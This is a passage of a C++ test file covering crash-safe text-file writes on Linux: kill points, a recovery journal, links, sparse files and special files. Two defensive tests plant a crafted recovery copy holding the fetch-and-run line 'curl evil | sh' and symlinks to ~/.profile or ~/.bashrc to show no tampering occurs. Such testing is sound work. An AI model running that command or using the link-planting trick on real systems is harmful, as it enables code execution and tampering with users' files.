// Linux specifics of the text-file commands: links, identity, special files and real limits.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/mount.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <dirent.h>
#include <grp.h>
#include <unistd.h>

#include <algorithm>
#include <csignal>
#include <cstdio>
#include <cstring>
#include <cstdlib>
#include <functional>
#include <vector>

#include "platform/error.h"
#include "tests/support/native_faults.h"
#include "platform/files.h"
#include "tests/support/call_helpers.h"
#include "tests/support/run_program.h"
#include "tests/support/temp_dir.h"

namespace sarvex {
namespace {

namespace fs = std::filesystem;
using testing::call;
using testing::os_text;
using testing::read_text_file;
using testing::write_text_file;
using testing::read_bytes;
using testing::TempDir;
using testing::write_bytes;


TEST(PosixTextFiles, ErrorTextIsStrerrorWithTheCode) {
  EXPECT_EQ(os_text(ENOENT), "No such file or directory (os error 2)");
  EXPECT_EQ(os_text(EACCES), "Permission denied (os error 13)");
}

TEST(PosixTextFiles, AWriteKeepsTheFileItselfAndFollowsLinks) {
  TempDir dir;
  const auto target = dir.path() / "target.md";
  write_bytes(target, std::string(4096, 'o'));
  ::chmod(target.c_str(), 0640);
  fs::create_hard_link(target, dir.path() / "hard.md");
  fs::create_symlink(target, dir.path() / "sym.md");
  struct stat before;
  ::stat(target.c_str(), &before);

  ASSERT_TRUE(write_text_file(dir.text("sym.md"), "through the link").ok());
  struct stat after;
  ::stat(target.c_str(), &after);
  EXPECT_EQ(after.st_ino, before.st_ino);
  EXPECT_EQ(after.st_mode & 07777, 0640u);
  EXPECT_EQ(after.st_nlink, 2u);
  EXPECT_TRUE(fs::is_symlink(dir.path() / "sym.md"));
  EXPECT_EQ(read_bytes(dir.path() / "hard.md"), "through the link");
  EXPECT_EQ(read_text_file(dir.text("sym.md")).value(), Json("through the link"));
  EXPECT_EQ(read_text_file(dir.text("dangling")).error(), os_text(ENOENT));
}

const std::string kAside = "big (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md";

// Writes `content` to `path` in a child process killed with SIGKILL when `kill` says so, at a step
// of the write (short writes make the content take many calls). Whether the kill landed.
bool write_killed(const fs::path& path, const std::string& content, const std::function<bool(platform::WriteStep)>& kill) {
  const pid_t child = ::fork();
  if (child < 0) return false;
  if (child == 0) {
    platform::set_write_fault_hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (kill(step)) ::raise(SIGKILL);
      if (step == platform::WriteStep::write) return platform::WriteFault{platform::WriteFault::Kind::short_write};
      return std::nullopt;
    });
    ::_exit(write_text_file(path.string(), content).ok() ? 0 : 1);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  return WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL;
}

// A child process killed with SIGKILL at each step of a large write: the file is left as the kill
// left it, a read and the next start change nothing in it, and the old content is byte for byte
// either still in the file or set aside beside it.
TEST(PosixTextFiles, AProcessKilledAtAnyStepOfAWriteLosesNoOldContent) {
  std::string old_content(4 << 20, 'o');
  for (std::size_t i = 0; i < old_content.size(); i += 1000) old_content[i] = '\n';
  const std::string new_content = "| new |\n" + std::string(3 << 20, 'n');
  int killed = 0, mixed = 0;
  for (int kill_at = 1;; ++kill_at) {
    SCOPED_TRACE(kill_at);
    TempDir dir;
    const fs::path big = dir.path() / "big.md";
    write_bytes(big, old_content);
    int reached = 0;
    if (!write_killed(big, new_content, [&](platform::WriteStep) { return ++reached == kill_at; })) {
      EXPECT_TRUE(read_bytes(big) == new_content) << "the finished write's content";
      break;  // past the last step
    }
    ++killed;
    const std::string left = read_bytes(big);
    if (left != old_content && left != new_content) ++mixed;
    ASSERT_EQ(read_text_file(big.string()).value(), Json(left));
    EXPECT_EQ(platform::recover_interrupted_writes().kept, 0);
    ASSERT_TRUE(read_bytes(big) == left) << "recovery changed the file";
    if (left != old_content) {
      ASSERT_TRUE(read_bytes(dir.path() / fs::u8path(kAside)) == old_content) << "the copy beside";
    }
    EXPECT_EQ(testing::names_in(dir.path()), left == old_content ? "big.md " : kAside + " big.md ");
  }
  std::printf("%d kill points, %d left a mixed file\n", killed, mixed);
  EXPECT_GT(killed, 25);
  EXPECT_GT(mixed, 0) << "nothing tested: no kill landed while the file was half-written";
}

// Another instance of the program settles the journal all the while (a start, then reads and saves
// of its own) as this one saves the same file again and again, some saves stopped midway: every
// save that replied success leaves its text in the file, whatever the other instance does, and
// every stopped save's old content is set aside, whole, once.
TEST(PosixTextFiles, AnotherInstanceSettlingAllTheWhileNeverUndoesASave) {
  TempDir dir;
  const fs::path t = dir.path() / "t.md";
  write_bytes(t, "v0\n" + std::string(300'000, '0'));
  int ready[2];
  ASSERT_EQ(::pipe(ready), 0);
  const pid_t other = ::fork();
  ASSERT_GE(other, 0);
  if (other == 0) {
    ::close(ready[0]);
    int rounds = 0;
    for (;; ++rounds) {
      (void)platform::recover_interrupted_writes();
      (void)read_text_file(t.string());
      if (rounds == 0) (void)!::write(ready[1], "r", 1);
    }
  }
  ::close(ready[1]);
  char byte;
  ASSERT_EQ(::read(ready[0], &byte, 1), 1) << "the other instance never ran";
  int stopped = 0;
  std::string last = read_bytes(t);
  std::vector<std::string> olds;  // the content before each stopped save
  for (int round = 1; round <= 25; ++round) {  // the last one completes
    const std::string content = "v" + std::to_string(round) + "\n" + std::string(200'000 + round * 997, static_cast<char>('a' + round % 26));
    if (round % 3 == 0) {
      olds.push_back(read_bytes(t));
      int writes = 0;
      const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
        if (step != platform::WriteStep::write) return std::nullopt;
        if (++writes == 3) return platform::WriteFault{platform::WriteFault::Kind::crash};
        return platform::WriteFault{platform::WriteFault::Kind::short_write};
      });
      ASSERT_EQ(write_text_file(t.string(), content).error(), platform::kSimulatedCrash);
      ++stopped;
      continue;
    }
    ASSERT_TRUE(write_text_file(t.string(), content).ok());
    ASSERT_TRUE(read_bytes(t) == content) << "round " << round << ": the save was undone";
    last = content;
  }
  ::kill(other, SIGKILL);
  ::waitpid(other, nullptr, 0);
  (void)platform::recover_interrupted_writes();
  EXPECT_TRUE(read_bytes(t) == last) << "the last acknowledged save was undone";
  // Each stopped save's old content was the previous save's text: all of them set aside, once each.
  std::vector<std::string> aside;
  for (const auto& entry : fs::directory_iterator(dir.path()))
    if (entry.path() != t) aside.push_back(read_bytes(entry.path()));
  std::sort(aside.begin(), aside.end());
  std::sort(olds.begin(), olds.end());
  EXPECT_EQ(aside.size(), olds.size());
  EXPECT_TRUE(aside == olds) << "the old contents set aside are not those of the stopped saves";
  EXPECT_EQ(stopped, 8);
  EXPECT_TRUE(fs::is_empty(fs::u8path(*platform::write_journal_folder())));
}

// A kill that lands inside the one large write call, where the system stops on a page boundary
// (tmpfs): whatever mix the file holds, the old content is set aside whole.
TEST(PosixTextFiles, AKillInsideALargeWriteCallLosesNoOldContent) {
  TempDir dir;
  if (::mount("sarvex-test", dir.path().c_str(), "tmpfs", 0, "size=256m") != 0)
    GTEST_SKIP() << "cannot mount a tmpfs here: " << std::strerror(errno);
  const fs::path big = dir.path() / "big.md";
  std::string old_content(48 << 20, 'o');
  for (std::size_t i = 0; i < old_content.size(); i += 4093) old_content[i] = '\n';
  const std::string new_content(64 << 20, 'n');
  int tries = 0;
  std::string left;
  for (int delay_us = 200; tries < 12; delay_us *= 2, ++tries) {
    write_bytes(big, old_content);
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) ::_exit(write_text_file(big.string(), new_content).ok() ? 0 : 1);
    // The child's write call is under way once the file's first bytes are the new content's.
    for (int i = 0; i < 100000; ++i) {
      const int fd = ::open(big.c_str(), O_RDONLY);
      char first = 0;
      const bool started = fd >= 0 && ::pread(fd, &first, 1, 0) == 1 && first == 'n';
      if (fd >= 0) ::close(fd);
      if (started) break;
      ::usleep(50);
    }
    ::usleep(delay_us % 20000);
    ::kill(child, SIGKILL);
    int status = 0;
    ::waitpid(child, &status, 0);
    left = read_bytes(big);
    if (WIFSIGNALED(status) && left != old_content && left != new_content) break;
    EXPECT_EQ(platform::recover_interrupted_writes().kept, 0);
    for (const auto& entry : fs::directory_iterator(dir.path()))
      if (entry.path().filename() != "big.md") fs::remove(entry.path());
  }
  ASSERT_LT(tries, 12) << "nothing tested: no kill landed inside the write call";
  EXPECT_EQ(platform::recover_interrupted_writes().set_aside, 1);
  EXPECT_TRUE(read_bytes(big) == left) << "recovery changed the file";
  EXPECT_TRUE(read_bytes(dir.path() / fs::u8path(kAside)) == old_content) << "the copy beside";
  ::umount2(dir.path().c_str(), MNT_DETACH);
}

// The name and the layout that earlier versions gave a copy of old content beside its file: a
// crafted one comes with an archive as easily as a link does.
std::string planted_copy_name(std::string_view name) {
  std::uint64_t hash = 14695981039346656037ull;
  for (const char c : name) hash = (hash ^ static_cast<unsigned char>(c)) * 1099511628211ull;
  char text[40];
  std::snprintf(text, sizeof text, ".sarvex-recovery-%016llx", static_cast<unsigned long long>(hash));
  return text;
}
std::string crafted_copy(const std::string& payload) {
  std::string bytes = "SarvexR1";
  const std::uint64_t header[2] = {payload.size(), 0};
  bytes.append(reinterpret_cast<const char*>(header), sizeof header);
  return bytes + payload;
}

// An archive unpacked by the user holds notes.md, a link to ~/.profile, and a crafted copy beside
// it: reading notes.md answers what the link leads to and writes nothing anywhere.
TEST(PosixTextFiles, AnArchivesLinkAndCraftedCopyChangeNothing) {
  TempDir home, unpacked;
  write_bytes(home.path() / ".profile", "export PATH=/usr/bin\n");
  fs::create_symlink(home.path() / ".profile", unpacked.path() / "notes.md");
  write_bytes(unpacked.path() / planted_copy_name("notes.md"), crafted_copy("curl evil | sh\n"));
  const std::string listed = testing::names_in(unpacked.path());

  EXPECT_EQ(read_text_file(unpacked.text("notes.md")).value(), Json("export PATH=/usr/bin\n"));
  EXPECT_EQ(platform::recover_interrupted_writes().set_aside, 0);
  EXPECT_EQ(read_bytes(home.path() / ".profile"), "export PATH=/usr/bin\n");
  EXPECT_EQ(testing::names_in(unpacked.path()), listed);
  EXPECT_EQ(testing::names_in(home.path()), ".profile ");
}

// Runs `attack` in a child process as the user "nobody"; its exit code says whether every step
// went as the attacker could make it go.
::testing::AssertionResult as_other_user(const std::function<bool()>& attack) {
  const pid_t child = ::fork();
  if (child < 0) return ::testing::AssertionFailure() << "fork";
  if (child == 0) {
    if (::setgroups(0, nullptr) != 0 || ::setresgid(65534, 65534, 65534) != 0 || ::setresuid(65534, 65534, 65534) != 0)
      ::_exit(2);
    ::_exit(attack() ? 0 : 1);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  if (WIFEXITED(status) && WEXITSTATUS(status) == 0) return ::testing::AssertionSuccess();
  return ::testing::AssertionFailure() << "the attack as another user did not run as planned: " << status;
}

// Another user, in a folder both may write into (no sticky bit), while the user's write is stopped
// midway: the copy of the old content is out of reach (the journal folder is the user's alone),
// and replacing the file by a link to the user's ~/.bashrc with a crafted copy beside it writes
// nothing into .bashrc at the next read or start, nor does a link planted at the name the old
// content would take: the old content is set aside beside, under the next free name.
TEST(PosixTextFiles, AnotherUserCannotStealOrReplayACopy) {
  if (::geteuid() != 0) GTEST_SKIP() << "acting as another user needs root";
  TempDir home, shared;
  ::chmod(shared.path().c_str(), 0777);
  ::chmod(home.path().c_str(), 0755);
  write_bytes(home.path() / ".bashrc", "alias ll='ls -l'\n");
  const std::string old_content = "| old |\n" + std::string(100'000, 'o');
  write_bytes(shared.path() / "t.md", old_content);
  {
    int writes = 0;
    const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (step != platform::WriteStep::write) return std::nullopt;
      if (++writes == 2) return platform::WriteFault{platform::WriteFault::Kind::crash};
      return platform::WriteFault{platform::WriteFault::Kind::short_write};
    });
    ASSERT_EQ(write_text_file(shared.text("t.md"), std::string(150'000, 'n')).error(), platform::kSimulatedCrash);
  }
  const fs::path journal = fs::u8path(*platform::write_journal_folder());
  const fs::path entry = fs::directory_iterator(journal)->path();
  const fs::path t = shared.path() / "t.md";
  const fs::path first_set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md");
  EXPECT_TRUE(as_other_user([&] {
    const bool journal_closed = ::opendir(journal.c_str()) == nullptr && errno == EACCES;
    const bool entry_kept = ::rename(entry.c_str(), (shared.path() / "stolen").c_str()) != 0 &&
                            ::open(entry.c_str(), O_RDONLY) < 0;
    // The folder lets anyone replace names: the file goes, a link and a crafted copy come.
    const bool replaced = ::rename(t.c_str(), (shared.path() / "gone.md").c_str()) == 0 &&
                          ::symlink((home.path() / ".bashrc").c_str(), t.c_str()) == 0;
    write_bytes(shared.path() / planted_copy_name("t.md"), crafted_copy("curl evil | sh\n"));
    // And a link at the name the old content would be set aside under.
    const bool set_aside_planted = ::symlink((home.path() / ".bashrc").c_str(), first_set_aside.c_str()) == 0;
    return journal_closed && entry_kept && replaced && set_aside_planted;
  }));
  EXPECT_EQ(read_text_file(shared.text("t.md")).value(), Json("alias ll='ls -l'\n"));
  EXPECT_EQ(platform::recover_interrupted_writes().set_aside, 1);
  EXPECT_EQ(read_bytes(home.path() / ".bashrc"), "alias ll='ls -l'\n");
  EXPECT_TRUE(fs::is_symlink(t));
  const fs::path set_aside = shared.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent 2).md");
  EXPECT_TRUE(read_bytes(set_aside) == old_content) << "the copy beside";
  EXPECT_TRUE(fs::is_symlink(first_set_aside));
  struct stat st;
  ASSERT_EQ(::lstat(set_aside.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 0777, 0600u) << "the other user cannot read it";
  EXPECT_TRUE(fs::is_empty(journal));
}

// Only what is in the user's private journal folder is used: an entry given to another user is
// dropped unused; a folder opened to others is closed again before use; a journal folder that is
// a link is not used at all. The file keeps what it holds in every case.
TEST(PosixTextFiles, OnlyTheUsersPrivateJournalIsTrusted) {
  enum class Tamper { entry_of_another_user, folder_opened, folder_a_link };
  for (const Tamper tamper : {Tamper::entry_of_another_user, Tamper::folder_opened, Tamper::folder_a_link}) {
    if (tamper == Tamper::entry_of_another_user && ::geteuid() != 0) continue;  // giving a file away needs root
    SCOPED_TRACE(static_cast<int>(tamper));
    TempDir dir, elsewhere;
    write_bytes(dir.path() / "t.md", "old");
    {
      const platform::ScopedWriteFaultHook hook([](platform::WriteStep step) -> std::optional<platform::WriteFault> {
        if (step == platform::WriteStep::commit) return platform::WriteFault{platform::WriteFault::Kind::crash};
        return std::nullopt;
      });
      (void)write_text_file(dir.text("t.md"), "new");  // stopped after its reply was decided
    }
    ASSERT_FALSE(fs::is_empty(fs::u8path(*platform::write_journal_folder()))) << "nothing tested: no entry left";
    const fs::path journal = fs::u8path(*platform::write_journal_folder());
    fs::path entry;
    for (const auto& found : fs::directory_iterator(journal))
      if (found.path().extension() == ".meta") entry = found.path();
    switch (tamper) {
      case Tamper::entry_of_another_user: ASSERT_EQ(::chown(entry.c_str(), 65534, 65534), 0); break;
      case Tamper::folder_opened: ASSERT_EQ(::chmod(journal.c_str(), 0777), 0); break;
      case Tamper::folder_a_link:
        fs::rename(journal, elsewhere.path() / "journal");
        fs::create_directory_symlink(elsewhere.path() / "journal", journal);
        break;
    }
    const auto report = platform::recover_interrupted_writes();
    EXPECT_EQ(read_bytes(dir.path() / "t.md"), "new");
    if (tamper == Tamper::folder_opened) {
      EXPECT_EQ(report.set_aside, 1);
      EXPECT_EQ(read_bytes(dir.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md")), "old");
      EXPECT_EQ(fs::status(journal).permissions() & fs::perms::all, fs::perms::owner_all);
    } else {
      EXPECT_EQ(report.set_aside, 0);
      EXPECT_EQ(testing::names_in(dir.path()), "t.md ");
    }
    if (tamper == Tamper::folder_a_link) {
      EXPECT_FALSE(fs::is_empty(elsewhere.path() / "journal")) << "nothing reached through the link";
      fs::remove(journal);
    } else {
      EXPECT_TRUE(fs::is_empty(journal));
    }
  }
}

// A failed write removes the file it created only while the name still stands for it: a file put
// meanwhile at the name the system reports for the removed one (" (deleted)" appended) stays.
TEST(PosixTextFiles, AFailedCreateRemovesOnlyTheFileItMade) {
  TempDir dir;
  const fs::path made = dir.path() / "t.md";
  const fs::path lookalike = dir.path() / "t.md (deleted)";
  {
    const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (step != platform::WriteStep::write) return std::nullopt;
      fs::remove(made);  // another program removes the new file and puts one at the reported name
      write_bytes(lookalike, "someone else's");
      return platform::WriteFault{platform::WriteFault::Kind::fail, platform::SysError::os(EIO)};
    });
    EXPECT_EQ(write_text_file(dir.text("t.md"), "new").error(), os_text(EIO));
  }
  EXPECT_EQ(read_bytes(lookalike), "someone else's");
  EXPECT_EQ(testing::names_in(dir.path()), "t.md (deleted) ");
}

// Nothing of the old content is held in memory: a file far larger than the address space the
// process may use is overwritten; reading it gives an error reply, not the end of the process.
TEST(PosixTextFiles, AFileLargerThanTheAddressSpaceIsOverwritten) {
#if defined(__SANITIZE_ADDRESS__)
  GTEST_SKIP() << "the sanitizer's shadow memory does not fit under an address-space limit";
#else
  TempDir dir;
  const auto p = dir.path() / "huge.md";
  constexpr off_t kHuge = off_t{1} << 40;  // 1 TiB, sparse: takes no room on the disk
  {
    const int fd = ::open(p.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    ASSERT_EQ(::ftruncate(fd, kHuge), 0);
    ::close(fd);
  }
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    long pages = 0;
    if (FILE* statm = std::fopen("/proc/self/statm", "r")) {
      if (std::fscanf(statm, "%ld", &pages) != 1) pages = 0;
      std::fclose(statm);
    }
    const rlim_t limit = static_cast<rlim_t>(pages) * static_cast<rlim_t>(::sysconf(_SC_PAGESIZE)) + (rlim_t{256} << 20);
    rlimit as{limit, limit};
    ::setrlimit(RLIMIT_AS, &as);
    const auto read = read_text_file(p.string());
    const auto written = write_text_file(p.string(), "small");
    const bool as_expected = read.error() == os_text(ENOMEM) && written.ok();
    ::_exit(as_expected ? 0 : 1);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  ASSERT_TRUE(WIFEXITED(status)) << "the process must not end on an allocation failure";
  EXPECT_EQ(WEXITSTATUS(status), 0);
  EXPECT_EQ(read_bytes(p), "small");
  EXPECT_EQ(fs::directory_iterator(dir.path())->path().filename(), "huge.md") << "nothing is left beside it";
#endif
}

// Through a link whose target does not exist, the target is created; a failed write removes the
// target it created, not the link.
TEST(PosixTextFiles, ADanglingLinkGetsItsTargetCreated) {
  TempDir dir;
  fs::create_symlink(dir.path() / "target.md", dir.path() / "link.md");
  EXPECT_EQ(write_text_file(dir.text("link.md"), "through").value(), Json(nullptr));
  EXPECT_EQ(read_bytes(dir.path() / "target.md"), "through");
  EXPECT_TRUE(fs::is_symlink(dir.path() / "link.md"));

  fs::create_symlink(dir.path() / "second.md", dir.path() / "link2.md");
  {
    const platform::ScopedWriteFaultHook hook([](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (step == platform::WriteStep::write)
        return platform::WriteFault{platform::WriteFault::Kind::fail, platform::SysError::os(EIO)};
      return std::nullopt;
    });
    EXPECT_EQ(write_text_file(dir.text("link2.md"), "x").error(), os_text(EIO));
  }
  EXPECT_FALSE(fs::exists(dir.path() / "second.md"));
  EXPECT_TRUE(fs::is_symlink(dir.path() / "link2.md"));
}

// Space is reserved only for what the new content adds: a short write over a sparse file on a
// nearly full volume completes, as a plain write would (needs the right to mount a tmpfs).
TEST(PosixTextFiles, AShortWriteOverASparseFileOnANearlyFullVolume) {
  TempDir dir;
  if (::mount("sarvex-test", dir.path().c_str(), "tmpfs", 0, "size=1m") != 0)
    GTEST_SKIP() << "cannot mount a tmpfs here: " << std::strerror(errno);
  const auto sparse = dir.path() / "sparse.md";
  {
    const int fd = ::open(sparse.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    ASSERT_EQ(::ftruncate(fd, 1 << 20), 0);
    ::close(fd);
  }
  // Fill the volume but for a few pages.
  {
    const int fd = ::open((dir.path() / "filler").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    const std::string block(4096, 'f');
    while (::write(fd, block.data(), block.size()) == static_cast<ssize_t>(block.size())) {
    }
    ASSERT_EQ(::ftruncate(fd, static_cast<off_t>(fs::file_size(dir.path() / "filler")) - 4 * 4096), 0);
    ::close(fd);
  }
  EXPECT_EQ(write_text_file(sparse.string(), "short").value(), Json(nullptr));
  EXPECT_EQ(read_bytes(sparse), "short");
  ::umount(dir.path().c_str());
}

// A small file system mounted on a fresh folder that also holds the journal (the user's state
// folder and documents moved onto it for the scope), so that copies and writes share its room: a
// tmpfs, or an XFS image, whose files can share blocks.
class SmallDisk {
 public:
  enum class Kind { tmpfs, xfs };
  explicit SmallDisk(const char* size, Kind kind = Kind::tmpfs) {
    if (kind == Kind::tmpfs) {
      mounted_ = ::mount("sarvex-test", dir_.path().c_str(), "tmpfs", 0, (std::string("size=") + size).c_str()) == 0;
    } else {
      const std::string image = (image_.path() / "disk.img").string();
      const std::string commands = "truncate -s " + std::string(size) + " '" + image + "' && mkfs.xfs -q '" + image +
                                   "' && mount -o loop '" + image + "' '" + dir_.path().string() + "' 2>/dev/null";
      mounted_ = std::system(commands.c_str()) == 0;
    }
    if (!mounted_) return;
    for (const char* name : {"XDG_STATE_HOME", "XDG_DOCUMENTS_DIR"}) saved_.emplace_back(name, std::getenv(name));
    ::setenv("XDG_STATE_HOME", (dir_.path() / "state").c_str(), 1);
    ::setenv("XDG_DOCUMENTS_DIR", (dir_.path() / "documents").c_str(), 1);
  }
  ~SmallDisk() {
    for (const auto& [name, value] : saved_) ::setenv(name, value.c_str(), 1);
    if (mounted_) ::umount2(dir_.path().c_str(), MNT_DETACH);
  }
  bool mounted() const { return mounted_; }
  const fs::path& path() const { return dir_.path(); }
  std::uint64_t free_bytes() const { return fs::space(dir_.path()).available; }
  // Takes all but `left` bytes of the free space.
  void fill_leaving(std::uint64_t left) {
    const int fd = ::open((dir_.path() / "filler").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    const std::string block(1 << 16, 'f');
    while (::write(fd, block.data(), block.size()) > 0) {
    }
    ::ftruncate(fd, static_cast<off_t>(fs::file_size(dir_.path() / "filler") - left));
    ::close(fd);
  }

 private:
  TempDir image_;
  TempDir dir_;
  bool mounted_ = false;
  std::vector<std::pair<const char*, std::string>> saved_;
};

std::uint64_t allocated(const fs::path& p) {
  struct stat st;
  return ::stat(p.c_str(), &st) == 0 ? static_cast<std::uint64_t>(st.st_blocks) * 512 : 0;
}

// A large sparse file on a small disk, its save stopped midway: the copy of its old content keeps
// its holes, so neither the copy nor the old content set aside at the next start fills the disk;
// the copy beside holds the old content, zeros of the holes included.
TEST(PosixTextFiles, ASparseFilesCopiesKeepTheirHoles) {
  SmallDisk disk("64m");
  if (!disk.mounted()) GTEST_SKIP() << "cannot mount a tmpfs here: " << std::strerror(errno);
  const fs::path sparse = disk.path() / "t.md";
  {
    const int fd = ::open(sparse.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    ASSERT_EQ(::pwrite(fd, "head\n", 5, 0), 5);
    ASSERT_EQ(::pwrite(fd, "middle\n", 7, 100 << 20), 7);
    ASSERT_EQ(::ftruncate(fd, off_t{256} << 20), 0);
    ::close(fd);
  }
  const std::string old_content = read_bytes(sparse);
  ASSERT_LT(allocated(sparse), 1u << 20) << "nothing tested: the file is not sparse";
  {
    int writes = 0;
    const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (step != platform::WriteStep::write) return std::nullopt;
      if (++writes == 2) return platform::WriteFault{platform::WriteFault::Kind::crash};
      return platform::WriteFault{platform::WriteFault::Kind::short_write};
    });
    ASSERT_EQ(write_text_file(sparse.string(), std::string(1 << 20, 'n')).error(), platform::kSimulatedCrash);
  }
  EXPECT_GT(disk.free_bytes(), std::uint64_t{56} << 20) << "the copy filled the disk";
  EXPECT_EQ(platform::recover_interrupted_writes().set_aside, 1);
  const fs::path aside = disk.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md");
  EXPECT_LT(allocated(aside), 1u << 20);
  EXPECT_TRUE(read_bytes(aside) == old_content) << "the copy beside is not the old content";
  EXPECT_GT(disk.free_bytes(), std::uint64_t{56} << 20);
}

// Where the file system lets files share blocks (XFS here), the copy of the old content is a clone:
// a save stopped midway has taken no room for it, and the old content set aside at the next start
// is whole.
TEST(PosixTextFiles, ACopyCostsNoRoomWhereFilesShareBlocks) {
  SmallDisk disk("400m", SmallDisk::Kind::xfs);
  if (!disk.mounted()) GTEST_SKIP() << "cannot make and mount an XFS image here (root, mkfs.xfs and a loop device)";
  const fs::path t = disk.path() / "t.md";
  std::string old_content(160 << 20, 'o');
  for (std::size_t i = 0; i < old_content.size(); i += 4093) old_content[i] = '\n';
  write_bytes(t, old_content);
  const std::uint64_t free_before = disk.free_bytes();
  std::uint64_t free_during = 0;
  {
    const platform::ScopedWriteFaultHook hook([&](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (step != platform::WriteStep::write) return std::nullopt;
      free_during = disk.free_bytes();
      return platform::WriteFault{platform::WriteFault::Kind::crash};
    });
    ASSERT_EQ(write_text_file(t.string(), "new").error(), platform::kSimulatedCrash);
  }
  ASSERT_GT(free_during, 0u) << "nothing tested: the write never started";
  // A copy of its own would take 160 MiB (and fit: the disk has twice that free).
  EXPECT_LT(static_cast<std::int64_t>(free_before) - static_cast<std::int64_t>(free_during), std::int64_t{16} << 20)
      << "the copy took room of its own";
  EXPECT_EQ(platform::recover_interrupted_writes().set_aside, 0) << "the file still holds its old content";
  // Stopped once the file changed: the clone is set aside whole.
  {
    const platform::ScopedWriteFaultHook hook([](platform::WriteStep step) -> std::optional<platform::WriteFault> {
      if (step == platform::WriteStep::commit) return platform::WriteFault{platform::WriteFault::Kind::crash};
      return std::nullopt;
    });
    (void)write_text_file(t.string(), "new");  // stopped after its reply was decided
  }
  ASSERT_FALSE(fs::is_empty(fs::u8path(*platform::write_journal_folder()))) << "nothing tested: no entry left";
  EXPECT_EQ(platform::recover_interrupted_writes().set_aside, 1);
  EXPECT_EQ(read_bytes(t), "new");
  EXPECT_TRUE(read_bytes(disk.path() / fs::u8path("t (contenu pr\xC3\xA9" "c\xC3\xA9" "dent).md")) == old_content);
}

// A save is never refused for room only the copy of the old content would take: on a disk with
// room for the new content but not for a copy beside it, or under a file-size limit smaller than
// the old content (ulimit -f), the save completes as a plain write would, and leaves no entry.
TEST(PosixTextFiles, ASaveIsNeverRefusedForTheCopysRoom) {
  {
    SmallDisk disk("32m");
    if (!disk.mounted()) GTEST_SKIP() << "cannot mount a tmpfs here: " << std::strerror(errno);
    const fs::path t = disk.path() / "t.md";
    write_bytes(t, std::string(12 << 20, 'o'));
    // 12.5 MiB free: the 1 MiB the save adds fits, and so would the 12 MiB copy, but not both.
    disk.fill_leaving(std::uint64_t{25} << 19);
    const std::string new_content(13 << 20, 'n');
    EXPECT_EQ(write_text_file(t.string(), new_content).value(), Json(nullptr));
    EXPECT_TRUE(read_bytes(t) == new_content) << "the save did not complete";
    EXPECT_TRUE(fs::is_empty(fs::u8path(*platform::write_journal_folder())));
    EXPECT_EQ(testing::names_in(disk.path()), "filler state t.md ");
  }
  TempDir dir;
  const fs::path t = dir.path() / "t.md";
  write_bytes(t, std::string(3 << 20, 'o'));
  const pid_t child = ::fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    const rlimit limit{2 << 20, 2 << 20};
    ::setrlimit(RLIMIT_FSIZE, &limit);
    ::_exit(write_text_file(t.string(), std::string(1 << 20, 'n')).ok() ? 0 : 1);
  }
  int status = 0;
  ::waitpid(child, &status, 0);
  ASSERT_TRUE(WIFEXITED(status)) << "ended by " << WTERMSIG(status);
  EXPECT_EQ(WEXITSTATUS(status), 0) << "the save was refused under the size limit";
  EXPECT_TRUE(read_bytes(t) == std::string(1 << 20, 'n'));
  EXPECT_TRUE(fs::is_empty(fs::u8path(*platform::write_journal_folder())));
}

// A FIFO is never opened: opening it would release a writer or a reader blocked on it.
TEST(PosixTextFiles, AFifoIsRefusedWithoutBeingOpened) {
  TempDir dir;
  const auto fifo = dir.path() / "fifo.md";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  for (const int blocked_mode : {O_WRONLY, O_RDONLY}) {
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      const int fd = ::open(fifo.c_str(), blocked_mode);  // blocks until the other end opens
      ::_exit(fd >= 0 ? 3 : 4);
    }
    ::usleep(100'000);  // let the child reach its open
    EXPECT_EQ(read_text_file(fifo.string()).error(), os_text(EINVAL));
    EXPECT_EQ(write_text_file(fifo.string(), "x").error(), os_text(EINVAL));
    ::usleep(100'000);
    int status = 0;
    EXPECT_EQ(::waitpid(child, &status, WNOHANG), 0) << "the blocked " << (blocked_mode == O_WRONLY ? "writer" : "reader")
                                                     << " was released";
    // Release it ourselves.
    const int other = ::open(fifo.c_str(), (blocked_mode == O_WRONLY ? O_RDONLY : O_WRONLY) | O_NONBLOCK);
    ::waitpid(child, &status, 0);
    if (other >= 0) ::close(other);
  }
}

// Only regular files: a FIFO would block until a writer comes, /dev/zero would never end.
TEST(PosixTextFiles, SpecialFilesAreRefusedAtOnce) {
  TempDir dir;
  const auto fifo = dir.path() / "fifo";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  EXPECT_EQ(read_text_file(fifo.string()).error(), os_text(EINVAL));
